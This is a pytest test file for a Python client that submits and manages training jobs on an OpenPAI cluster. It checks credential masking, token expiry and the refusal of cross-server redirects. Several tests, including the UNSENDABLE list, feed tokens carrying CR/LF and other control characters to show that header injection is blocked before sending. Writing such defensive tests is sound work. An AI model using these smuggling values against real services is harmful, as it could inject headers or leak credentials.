@pytest.mark.parametrize("release", ["v1.8", "v1.0-k8s", "v0.17-yarn", "v0.17-k8s"])
def test_a_refused_entry_token_is_an_error_not_an_answer(platform, monkeypatch, capsys, release,
                                                         lapse):
    # The cluster no longer takes the entry's own token, which the kit may not renew: the
    # status and the stops raise, naming the refusal, where they printed "no such job" (or,
    # for the status, failed on a key) while the job ran on.
    cluster, pai, token = token_site(platform, monkeypatch, release)
    calls = {"monitor_job": lambda: pai.monitor_job(),
             "get_job_info": lambda: pai.get_job_info("t-1"),
             "stop_user_train": lambda: pai.stop_user_train("t-1"),
             "stop_train": lambda: pai.stop_train("t-1")}
    try:
        lapse(cluster, token)
        errors = []
        for call, run in calls.items():
            try:
                run()
            except requests.HTTPError as error:
                errors.append((call, error))
        out = capsys.readouterr().out
    finally:
        cluster.close()
    # A cluster of v0.17 checks no token on its job GETs (the list, the status), whatever its
    # launcher: those go through there.
    gets_checked = release not in ("v0.17-yarn", "v0.17-k8s")
    checked = (["monitor_job", "get_job_info"] if gets_checked else []) + [
        "stop_user_train", "stop_train"]
    assert [call for call, _ in errors] == checked
    for call, error in errors:
        text = str(error)
        assert "401" in text and "UnauthorizedUserError" in text, text
        assert token not in text + repr(error.args) and "bob" not in text
    assert "\\u8be5" not in out and "该任务不存在" not in out and "Execute job" not in out
    if gets_checked:
        assert out == ""
    else:
        monitored, info = [json.loads(line) for line in out.splitlines()]
        assert [job["train_id"] for job in monitored["run"]] == ["t-1"]
        assert info["data"]["state"] == 301
    assert cluster.jobs[("bob", "t-1")]["state"] == "RUNNING"
    # The platform was told by stop_train before the cluster refused.
    assert platform.forms("/stop_json_train") == [[("train_id", "t-1"), ("token", "tok")]]


@pytest.mark.parametrize("given", ["token", "password"])
def test_cluster_pages_that_echo_the_request_print_without_secrets(platform, monkeypatch, capsys,
                                                                   sleeps, given):
    # A debugging proxy before the cluster answers with the request it saw, bearer token
    # included: what train, train_user and stop_train print shows it masked.
    cluster = FakeCluster(users={"bob": "pai-pw-rare"})
    try:
        monkeypatch.setattr(roz, "login", lambda: pytest.fail("no login expected"))
        if given == "token":
            platform.aisdk(cluster.entry(password="", token=cluster.issue("bob")))
        else:
            platform.aisdk(cluster.entry())
        platform.template()
        platform.train_ids("t-1")
        platform.stop(200)
        cluster.add_job("bob", "t-9")
        cluster.server.route("POST", "/api/v2/jobs", echo_page(502, "text"))
        cluster.server.route("PUT", cluster.path("stop", "bob", "t-9"), echo_page(404))
        pai = roz.PAI("bob", "pw", token="tok", host=cluster.url)
        pai.train("d", "https://%s/u/p.git" % GIT)
        pai.train_user("u-1", "https://x/y", "python main.py")
        pai.stop_train("t-9")
        out = capsys.readouterr().out
    finally:
        cluster.close()
    # train: the page (two lines); train_user: the reply and its line; stop_train: the answer.
    lines = out.splitlines()
    assert len(lines) == 5 and lines[0] == "proxy error" and json.loads(lines[3])["code"] == 500
    assert all("Bearer ***" in line for line in lines[1:])
    assert "cluster-token" not in out and "pai-pw-rare" not in out and "***~t-9" in lines[4]


def connected(platform, monkeypatch, cluster, host=None, **entry):
    """A connection to `cluster` (at `host`, default its address) with bob's entry, changed by
    `entry`; the platform hands out the job template and the training id u-1."""
    monkeypatch.setattr(roz, "login", lambda: pytest.fail("no login expected"))
    platform.aisdk(cluster.entry(**entry))
    platform.template()
    platform.train_ids("u-1")
    return roz.PAI("bob", "pw", token="tok", host=host or cluster.url)


def traceback_text(error):
    return "".join(traceback.format_exception(type(error), error, error.__traceback__))


def echoed_login(platform, monkeypatch, capsys, password, form):
    """train_user, then the job list, with a cluster whose login route shows the login it
    refuses in `form` (echo_page): what was printed, the reply it shows (read back) and the
    job list's error."""
    cluster = FakeCluster(users={"bob": password})
    try:
        pai = connected(platform, monkeypatch, cluster)
        cluster.server.route("POST", "/api/v2/authn/basic/login", echo_page(400, form))
        pai.train_user("u-1", "https://x/y", "python main.py")
        with pytest.raises(requests.HTTPError) as info:
            pai.get_job_list()
        out = capsys.readouterr().out
    finally:
        cluster.close()
    # The reply as printed (a dict) and its result line (JSON), and their texts as read back.
    lines = out.splitlines()
    assert len(lines) == 2
    reply, result = ast.literal_eval(lines[0]), json.loads(lines[1])
    assert result == {"code": 500, "message": reply["message"]}
    assert cluster.submitted == []
    return out, reply, info.value


@pytest.mark.parametrize("form", ["json", "text", "html"])
def test_an_echoed_login_shows_the_password_in_no_spelling(platform, monkeypatch, capsys, sleeps,
                                                            form):
    # The echo shows the login body as requests wrote it (ASCII-only JSON), inside a repr, as
    # JSON text again or HTML-escaped: none of those spellings of the password is printed.
    out, reply, error = echoed_login(platform, monkeypatch, capsys, ODD_PASSWORD, form)
    assert "proxy error" in reply["message"] and "***" in reply["message"]
    shown = [out, reply["message"], traceback_text(error), repr(error.args)]
    assert spelled(shown, ODD_PASSWORD) == []
    assert sleeps == []


@pytest.mark.parametrize("form", ECHO_FORMS)
def test_an_echoed_login_prints_without_the_password_in_any_server_style(
        platform, monkeypatch, capsys, sleeps, form):
    # Each server writes the login it refused in its own way (Express's error page, Go's JSON,
    # encodeURIComponent, a page without a charset...): train_user prints the refusal and the
    # job list raises it, the password masked in each.
    out, reply, error = echoed_login(platform, monkeypatch, capsys, MIXED_PASSWORD, form)
    assert reply["status"] == 400 and "***" in reply["message"]
    assert ("BadRequestError" if form == "express" else "proxy error") in reply["message"]
    assert "secret9" not in out + traceback_text(error) + repr(error.args)
    assert sleeps == []


@pytest.mark.parametrize("token", ["sec-ret-A\n", "sec-ret-A\r\nsec-ret-B",
                                   "sec-ret-A\x85sec-ret-B", "sec-ret-A\u2028sec-ret-B"],
                         ids=["lf", "crlf", "nel", "u2028"])
def test_a_login_token_no_header_can_carry_is_a_refusal_never_shown(platform, monkeypatch, capsys,
                                                                     sleeps, token):
    # A proxy changed the token of the login answer. Stripped of the line break after it, it
    # is a token the cluster never issued; with one inside, it is not sent at all.
    cluster = FakeCluster()
    try:
        pai = connected(platform, monkeypatch, cluster)
        cluster.add_job("bob", "t-1")
        cluster.server.route("POST", "/api/v2/authn/basic/login", login_answer(token))
        errors = []
        for call in (pai.get_job_list, lambda: pai.get_job_info("t-1")):
            with pytest.raises(requests.HTTPError) as info:
                call()
            errors.append(info.value)
        pai.train_user("u-1", "https://x/y", "python main.py")
        out = capsys.readouterr().out
    finally:
        cluster.close()
    assert json.loads(out.splitlines()[-1])["code"] == 500
    shown = [out] + [traceback_text(e) + str(e) + repr(e) + repr(e.args) for e in errors]
    assert not any("sec-ret" in text for text in shown)
    assert list(cluster.jobs) == [("bob", "t-1")] and cluster.submitted == []
    # Only a token without a line break reached the cluster, and none that a header cannot
    # carry.
    sent = [r.headers.get("Authorization", "") for r in cluster.server.log]
    assert not any("\n" in header or "sec-ret-B" in header for header in sent)


def test_a_submission_redirected_to_another_server_is_refused(platform, monkeypatch, capsys,
                                                              server):
    cluster = FakeCluster()
    try:
        pai = connected(platform, monkeypatch, cluster)
        cluster.server.route("POST", "/api/v2/jobs",
                             Reply(status=307, headers={"Location": server.url + "/api/v2/jobs"}))
        server.route("POST", "/api/v2/jobs", Reply.json({"status": 202}, status=202))
        pai.train_user("u-1", "https://x/y", "python main.py")
    finally:
        cluster.close()
    message = ("307 redirect to 127.0.0.1:%d: a job goes to the cluster's own address only"
               % server.port)
    assert out_lines(capsys) == [str({"status": 307, "message": message}),
                                 json.dumps({"code": 500, "message": message})]
    assert server.log == [] and cluster.jobs == {}


@pytest.mark.parametrize("location", ["{cluster}/pai/api/v2/jobs", "/pai/api/v2/jobs"])
def test_a_submission_redirected_within_the_cluster_is_accepted(platform, monkeypatch, capsys,
                                                                location):
    # The REST server moved under /pai; its old address sends clients on.
    cluster = FakeCluster(prefix="/pai")
    try:
        pai = connected(platform, monkeypatch, cluster, host=cluster.server.url + "/old",
                        password="", token=cluster.issue("bob"))
        cluster.server.route("POST", "/old/api/v2/jobs", Reply(status=307, headers={
            "Location": location.format(cluster=cluster.server.url)}))
        pai.train_user("u-1", "https://x/y", "python main.py")
    finally:
        cluster.close()
    assert out_lines(capsys)[-1] == '{"code": 200}'
    assert cluster.jobs[("bob", "u-1")]["state"] == "WAITING"


def test_a_short_user_name_leaves_the_cluster_words_whole(platform, monkeypatch, capsys):
    # The user "a" is masked where the name stands alone, not inside the cluster's words.
    cluster = FakeCluster(users={"a": "pw-of-a"})
    try:
        monkeypatch.setattr(roz, "login", lambda: pytest.fail("no login expected"))
        platform.aisdk(cluster.entry(user="a", password="", token=cluster.issue("a")))
        cluster.add_job("a", "t-1")
        pai = roz.PAI("a", "pw", token="tok", host=cluster.url)
        cluster.pass_time(TOKEN_LIFE + 1)
        with pytest.raises(requests.HTTPError) as info:
            pai.get_job_info("t-1")
        cluster.server.close()
        with pytest.raises(requests.ConnectionError) as unreachable:
            pai.monitor_job()
    finally:
        cluster.close()
    assert str(info.value) == ("the cluster refused the job status: 401 UnauthorizedUserError "
                               "Your token is invalid.")
    text = str(unreachable.value)
    assert "Max retries exceeded" in text and "username=***" in text
    assert capsys.readouterr().out == ""


def test_a_renewed_login_token_refused_again_is_an_error(pai, cluster, capsys):
    cluster.add_job("bob", "t-1")
    for kind, method in (("job", "GET"), ("stop", "PUT")):
        cluster.server.route(method, cluster.path(kind, "bob", "t-1"),
                             Reply.json(UNAUTHORIZED[1], status=401))
    for call in (lambda: pai.get_job_info("t-1"), lambda: pai.stop_user_train("t-1")):
        with pytest.raises(requests.HTTPError) as info:
            call()
        assert "401 UnauthorizedUserError" in str(info.value)
        assert "pai-pw" not in str(info.value) and "bob" not in str(info.value)
    # Each call logged in, was refused, logged in once more and was refused again (a token
    # turned away is not offered again).
    assert cluster.server.hits("/api/v2/authn/basic/login") == 4
    assert capsys.readouterr().out == ""
    assert cluster.jobs[("bob", "t-1")]["state"] == "RUNNING"


@pytest.mark.parametrize("pasted", ["%s\n", "%s\r\n", "  %s \t", "\n%s"])
def test_an_entry_token_pasted_with_white_space_travels_bare(platform, monkeypatch, capsys, utc,
                                                             pasted):
    cluster, pai, token = token_site(platform, monkeypatch, "v1.8", pasted)
    try:
        pai.get_job_list()
        pai.get_job_info("t-1")
        pai.train_user("u-1", "https://x/y", "python main.py")
        pai.stop_user_train("t-1")
    finally:
        cluster.close()
    lines = out_lines(capsys)
    assert len(lines) == 5 and lines[-1] == STOPPED_LINE
    sent = {r.headers.get("Authorization") for r in cluster.server.log if r.path != "/api/v2/info"}
    assert sent == {"Bearer " + token}
    assert cluster.jobs[("bob", "u-1")]["state"] == "WAITING"


UNSENDABLE = ["sec-ret-A\nsec-ret-B", "sec-ret-A\r\nsec-ret-B", "sec-ret-A\x00sec-ret-B",
              "sec-ret-A\tsec-ret-B", "sec-ret-A\x7fsec-ret-B", "sec-ret-A\x85sec-ret-B",
              "sec-ret-A\x9fsec-ret-B", "sec-ret-A\u20acsec-ret-B", "sec-ret-A\u2028sec-ret-B"]
TOKEN_CALLS = {
    "get_job_list": lambda p: p.get_job_list(),
    "get_job_info": lambda p: p.get_job_info("t-1"),
    "stop_user_train": lambda p: p.stop_user_train("t-1"),
    "stop_train": lambda p: p.stop_train("t-1"),
    "train_user": lambda p: p.train_user("u-1", "https://x/y", "python main.py"),
}


@pytest.mark.parametrize("call", list(TOKEN_CALLS))
@pytest.mark.parametrize("token", UNSENDABLE, ids=[repr(t[9]) for t in UNSENDABLE])
def test_an_entry_token_no_header_can_carry_is_refused_before_it_travels(
        platform, monkeypatch, capsys, sleeps, call, token):
    import traceback

    cluster, pai, _ = token_site(platform, monkeypatch, "v1.8", token)
    try:
        with pytest.raises(ValueError) as info:
            TOKEN_CALLS[call](pai)
    finally:
        cluster.close()
    error = info.value
    shown = "".join(traceback.format_exception(type(error), error, error.__traceback__))
    shown += repr(error.args) + repr(vars(error))
    assert '"token"' in str(error) and "sec-ret" not in shown
    assert "sec-ret" not in capsys.readouterr().out
    # Only the probe, which carries no token, reached the cluster.
    assert all(r.path == "/api/v2/info" for r in cluster.server.log)
    assert not any("Authorization" in r.headers for r in cluster.server.log)
    assert cluster.submitted == [] and cluster.stops == [] and sleeps == []


def test_errors_through_roz_hide_the_entry_token(platform, monkeypatch):
    # An error of any class that shows the cluster entry's token leaves without it, as the
    # password does; the token as it travels (stripped) is what errors would show.
    cluster, pai, token = token_site(platform, monkeypatch, "v1.8", " %s\n")

    class Leaky:
        @staticmethod
        def post(url, **kw):
            raise LookupError("cannot post with %s (%r)" % (token, token))

    monkeypatch.setattr(roz, "requests", Leaky())
    try:
        with pytest.raises(LookupError) as info:
            pai.stop_train("t-1")
    finally:
        cluster.close()
    assert token not in str(info.value) + repr(info.value.args)
    assert str(info.value) == "cannot post with *** ('***')"


def test_a_cluster_without_a_login_route_is_asked_once(platform, monkeypatch, capsys):
    # Before v1.0 a cluster that signs users in elsewhere says so only by the login route it
    # lacks: the client remembers it, as it remembers the probe.
    cluster = FakeCluster(release="v0.17-k8s", oidc=True)
    try:
        monkeypatch.setattr(roz, "login", lambda: pytest.fail("no login expected"))
        platform.aisdk(cluster.entry())
        pai = roz.PAI("bob", "pw", token="tok", host=cluster.url)
        for call in ("get_job_list", "get_job_info", "stop_user_train", "monitor_job"):
            with pytest.raises(requests.HTTPError) as info:
                QUERIES[call](pai)
            assert str(info.value) == NO_PASSWORD_LOGIN
    finally:
        cluster.close()
    assert cluster.server.hits("/api/v2/info") == 1
    assert cluster.server.hits("/api/v1/authn/basic/login") == 1
    assert len(cluster.server.log) == 2 and capsys.readouterr().out == ""


@pytest.mark.parametrize("call", list(QUERIES.values()) + [
    lambda p: p.train_user("u-1", "https://x/y", "python main.py"),
    lambda p: p.train("d", "https://%s/u/p.git" % GIT),
])
def test_a_login_that_never_answers_ends_by_the_time_limit(pai, platform, cluster, monkeypatch,
                                                           call):
    cluster.hang_logins = True
    platform.stop(200)
    limits = []

    class ShortWait:
        @staticmethod
        def request(method, url, timeout=None, **kw):
            limits.append(timeout)
            hung = urllib.parse.urlsplit(url).path == "/api/v2/authn/basic/login"
            return requests.request(method, url, timeout=(2, 0.3 if hung else 10), **kw)

    monkeypatch.setattr(aisdk, "requests", ShortWait())
    with pytest.raises(requests.Timeout):
        call(pai)
    assert len(limits) == 2 and set(limits) == {(10, 120)}     # the probe and the login
    assert cluster.jobs == {}


# Settings at import ------------------------------------------------------------------------

CHILD = r"""
import json, tavro.roz as r
r.login = lambda: "tok-login"
p = r.PAI("bob", "pw")
p.train("d1", "https://git.test/u/p.git")
p.monitor_job()
"""


def test_settings_from_the_environment_end_to_end(platform, cluster, tmp_path, work):
    platform.aisdk(cluster.entry())
    platform.template()
    platform.train_ids("t-1")
    store = tmp_path / "clusters.json"
    env = dict(os.environ, TAVRO_WEB_BARE_DOMAIN=platform.url, TAVRO_PAI_HOST=cluster.url,
               TAVRO_REGISTRY_HOST="reg.test:5000", TAVRO_GIT_HOST="git.test",
               TAVRO_CLUSTER_LIST=str(store))
    done = subprocess.run([sys.executable, "-c", CHILD], cwd=str(work), env=env,
                          capture_output=True, text=True, timeout=60)
    assert done.returncode == 0, done.stderr
    created = cluster.jobs[("bob", "t-1")]["createdTime"] // 1000
    assert done.stdout.splitlines() == [
        log_page(platform, "t-1"), "训练提交成功",
        '{"code": 200, "run": [], "run_count": 0, "waiting": [{"state": 101, "createdTime": %d, '
        '"train_id": "t-1"}], "waiting_count": 1}' % created]
    [job] = cluster.submitted
    assert job["prerequisites"][0]["uri"] == "reg.test:5000/tavro/tavro-gpu:openpai-v2.4"
    assert command_of(job).endswith("-git=git.test/u/p.git -token=tok-login")
    assert json.loads(store.read_text())[0]["pai_uri"] == cluster.url
